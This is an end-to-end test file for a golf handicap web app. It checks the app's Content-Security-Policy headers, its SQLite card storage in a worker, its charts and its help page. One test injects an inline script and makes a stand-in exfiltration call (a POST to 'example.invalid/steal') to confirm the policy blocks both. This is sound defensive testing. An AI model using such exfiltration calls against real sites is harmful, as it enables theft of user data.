import { readdirSync, readFileSync } from 'node:fs';
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { serveBuild } from './file_setup';
import { appUrl, loginToHome, phoneBrowser, signInToHome, standinControl } from './harness';

// The built page under its Content-Security-Policy: the policy is in the page and in the server's
// header, the app signs in, keeps cards in SQLite (a worker running WebAssembly) and draws a chart
// with no refusal reported, while an inline script and a connection to another host are refused.

const phone = phoneBrowser();

async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const heard: string[] = (window.__kivViolations = []);
    document.addEventListener('securitypolicyviolation', (e) => heard.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
}
const violations = (page: Page) => page.evaluate(() => window.__kivViolations);

describe('the page under its Content-Security-Policy', () => {
  it('is carried by the shipped page and sent by the server', async () => {
    const html = readFileSync('dist/index.html', 'utf8');
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1].replaceAll('&#39;', "'");
    expect(meta).toContain("script-src 'self' 'wasm-unsafe-eval'");
    expect(meta).toContain("connect-src 'self';");
    // it comes before any script of the page
    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
    expect(html).not.toMatch(/<script(?![^>]*\bsrc=)[^>]*>/);
    const shipped = await serveBuild('production');
    try {
      const res = await fetch(shipped.url + '/');
      const header = res.headers.get('content-security-policy') ?? '';
      expect(header).toContain(meta!);
      expect(header).toContain("frame-ancestors 'none'");
      expect(res.headers.get('x-frame-options')).toBe('DENY');
      // a help page alone may be framed, and by the app's origin only
      const help = await fetch(shipped.url + '/kiv-handicaps-app/statistics/');
      expect(help.status).toBe(200);
      expect(help.headers.get('content-security-policy')).toMatch(/frame-ancestors 'self'$/);
      expect(help.headers.get('x-frame-options')).toBe('SAMEORIGIN');
      // a page of the app under a longer path still refuses
      expect((await fetch(shipped.url + '/kiv-handicaps-app-not-help')).headers.get('content-security-policy')).toContain("frame-ancestors 'none'");
      // the database worker's script is delivered under it as well
      const worker = readdirSync('dist/assets').find((f) => /^db_worker-.*\.js$/.test(f));
      expect(worker).toBeDefined();
      expect((await fetch(`${shipped.url}/assets/${worker}`)).headers.get('content-security-policy')).toBe(header);
    } finally {
      await shipped.close();
    }
  });

  it('signs in, saves a card in SQLite and draws the statistics charts, refusing inline script and other hosts', async () => {
    await standinControl('/__standin/reset');
    const { context, page } = await phone.newPage();
    await recordViolations(page);
    const res = await page.goto(appUrl('/'));
    expect(res?.headers()['content-security-policy']).toContain("worker-src 'self'");
    await signInToHome(page, 'demo', 'demo1234');
    // the card store: SQLite's WebAssembly in its worker
    await page.evaluate(() =>
      window.__kiv!.roundScorecard.saveHoles('csp-round', '100', [{ number: 1, score: 4, par: 4, si: 1, stroke: 1, length: 300 }]),
    );
    expect(await page.evaluate(() => window.__kiv!.roundScorecard.readHoles())).toMatchObject({ roundId: 'csp-round' });
    expect((await page.evaluate(() => window.__kiv!.roundScorecard.storeState())).integrity).toBe('ok');
    // a chart: the statistics home's pies
    await page.getByTestId('tile-Statistics').click();
    const pie = page.getByTestId('fir-pie').locator('canvas');
    await pie.waitFor({ timeout: 30000 });
    await expect.poll(() => pie.evaluate((c: HTMLCanvasElement) => c.width), { timeout: 20000 }).toBeGreaterThan(0);
    expect(await violations(page)).toEqual([]);

    // what the policy is for: an injected inline script does not run, another host cannot be reached
    await page.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.__kivInline = true';
      document.head.append(s);
    });
    expect(await page.evaluate(() => window.__kivInline)).toBeUndefined();
    const elsewhere = await page.evaluate(() => fetch('http://example.invalid/steal', { method: 'POST', body: 'x' }).then(() => 'sent', (e: Error) => e.name));
    expect(elsewhere).toBe('TypeError');
    await expect.poll(() => violations(page)).toEqual(expect.arrayContaining([expect.stringMatching(/^script-src-elem inline/), expect.stringMatching(/^connect-src http:\/\/example\.invalid/)]));
    await context.close();
  });

  it('opens the help page inside the web view of the shipped build', async () => {
    await standinControl('/__standin/reset', { demoEvents: true });
    const shipped = await serveBuild('production');
    const { context, page } = await phone.newPage();
    try {
      await recordViolations(page);
      await page.goto(shipped.url + '/');
      // the shipped build has no hooks: the fields are filled once the storage is open
      await page.locator('[data-storage="ready"]').waitFor({ timeout: 30000 });
      await page.getByTestId('username-input').fill('demo');
      await page.getByTestId('password-input').fill('demo1234');
      await loginToHome(page);
      await page.getByTestId('tile-Events').click();
      await page.getByTestId('events-screen').waitFor({ timeout: 30000 });
      await page.getByTestId('events-screen').getByRole('button', { name: 'Help' }).click();
      await page.getByTestId('web-view-page').waitFor();
      const frame = page.frameLocator('[data-testid="web-view"]');
      await expect.poll(() => frame.locator('h1').textContent().catch(() => null), { timeout: 20000 }).toBe('Create your own events');
      expect(await frame.locator('body').textContent()).toContain('Tap Create on the events screen');
      expect(await violations(page)).toEqual([]);
    } finally {
      await context.close();
      await shipped.close();
    }
  });
});
